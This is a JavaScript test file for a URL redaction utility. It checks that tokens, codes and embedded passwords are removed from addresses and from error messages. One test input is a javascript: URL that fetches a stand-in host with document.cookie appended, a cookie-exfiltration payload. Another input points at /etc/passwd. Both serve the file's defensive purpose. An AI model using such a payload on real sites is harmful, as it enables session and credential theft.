import { describe, expect, it } from 'vitest';
import { UNPARSEABLE_ADDRESS, redactUrl, redactUrlsInText, redactedMessage } from './url-redaction.js';

const SECRET = /S3CRET|code=|access_token|id_token|token=|hunter2/i;

describe('redactUrl', () => {
  it.each([
    ['a sign-in callback', 'https://rovidera.ai/app/cb?code=S3CRET&access_token=S3CRET#id_token=S3CRET', 'https://rovidera.ai/app/cb'],
    ['a loopback address with a port', 'http://127.0.0.1:8080/cb?code=S3CRET', 'http://127.0.0.1:8080/cb'],
    ['credentials before the host', 'https://user:hunter2@rovidera.ai/app?x=1', 'https://rovidera.ai/app'],
    ['a fragment only', 'https://rovidera.ai/app#access_token=S3CRET', 'https://rovidera.ai/app'],
    ['an upper-case scheme and host', 'HTTPS://ROVIDERA.AI/App?token=S3CRET', 'https://rovidera.ai/App'],
    ['blanks and a tab around the address', ' \thttps://rovidera.ai/a?token=S3CRET\n', 'https://rovidera.ai/a'],
    ['an IPv6 host', 'http://[::1]:9/x?token=S3CRET', 'http://[::1]:9/x'],
    ['a file address', 'file:///etc/passwd?x', 'file:///etc/passwd'],
    ['a network share', 'file://server/share/a.txt#S3CRET', 'file://server/share/a.txt'],
    ['a blank page', 'about:blank', 'about:blank'],
    ['a mail address', 'mailto:help@orvane.net?subject=S3CRET', 'mailto:help@orvane.net'],
    ['a data address', 'data:text/html;charset=utf-8,%3Cp%3ES3CRET', 'data:text/html;charset=utf-8'],
    ['a script address', 'javascript:fetch("//x?"+document.cookie+"S3CRET")', 'javascript:'],
    ['the scheme link', 'rovidera://Tovra-image?file=S3CRET', 'rovidera://Tovra-image'],
    ['a blob of a site', 'blob:https://rovidera.ai/5d1e?S3CRET', 'blob:https://rovidera.ai/5d1e'],
    ['a URL object', new URL('https://rovidera.ai/app?token=S3CRET'), 'https://rovidera.ai/app'],
  ])('%s', (_name, input, expected) => {
    expect(redactUrl(input)).toBe(expected);
  });

  it.each([
    ['a text with a query', 'not a url?secret=S3CRET#x'],
    ['a bare token', 'S3CRET'],
    ['a relative address', '/app/cb?code=S3CRET'],
    ['a host without a scheme', 'rovidera.ai/app?access_token=S3CRET'],
    ['a broken IPv6 host', 'https://[zz/?code=S3CRET'],
    ['a record', { url: 'https://rovidera.ai/?token=S3CRET' }],
    ['a number', 42],
  ])('gives the placeholder, not the text, for %s', (_name, input) => {
    expect(redactUrl(input)).toBe(UNPARSEABLE_ADDRESS);
  });

  it.each([[''], [null], [undefined]])('leaves %j empty', (input) => {
    expect(redactUrl(input)).toBe('');
  });
});

describe('redactUrlsInText', () => {
  it.each([
    [
      'an engine load error',
      "ERR_CONNECTION_RESET (-101) loading 'https://rovidera.ai/app/cb?code=S3CRET&access_token=S3CRET#id_token=S3CRET'",
      "ERR_CONNECTION_RESET (-101) loading 'https://rovidera.ai/app/cb'",
    ],
    ['two addresses', 'from http://a.test/x?token=S3CRET to https://b.test/y#S3CRET.', 'from http://a.test/x to https://b.test/y.'],
    ['an address in brackets', '(see https://a.test/x?token=S3CRET)', '(see https://a.test/x)'],
    ['an address in double quotes', '{"u":"https://a.test/x?token=S3CRET"}', '{"u":"https://a.test/x"}'],
    ['a quote inside the path', "loading 'https://a.test/it's?code=S3CRET'", "loading 'https://a.test/it's'"],
    ['an address that does not parse', 'at https://[zz/?code=S3CRET now', `at ${UNPARSEABLE_ADDRESS} now`],
    ['a text without addresses', 'Tab not found', 'Tab not found'],
  ])('%s', (_name, input, expected) => {
    const output = redactUrlsInText(input);
    expect(output).toBe(expected);
    expect(output).not.toMatch(SECRET);
  });

  it('redacts the message of an error and the text of any other thrown value', () => {
    expect(redactedMessage(new Error("failed 'https://a.test/x?code=S3CRET'"))).toBe("failed 'https://a.test/x'");
    expect(redactedMessage('https://a.test/x#S3CRET')).toBe('https://a.test/x');
  });
});
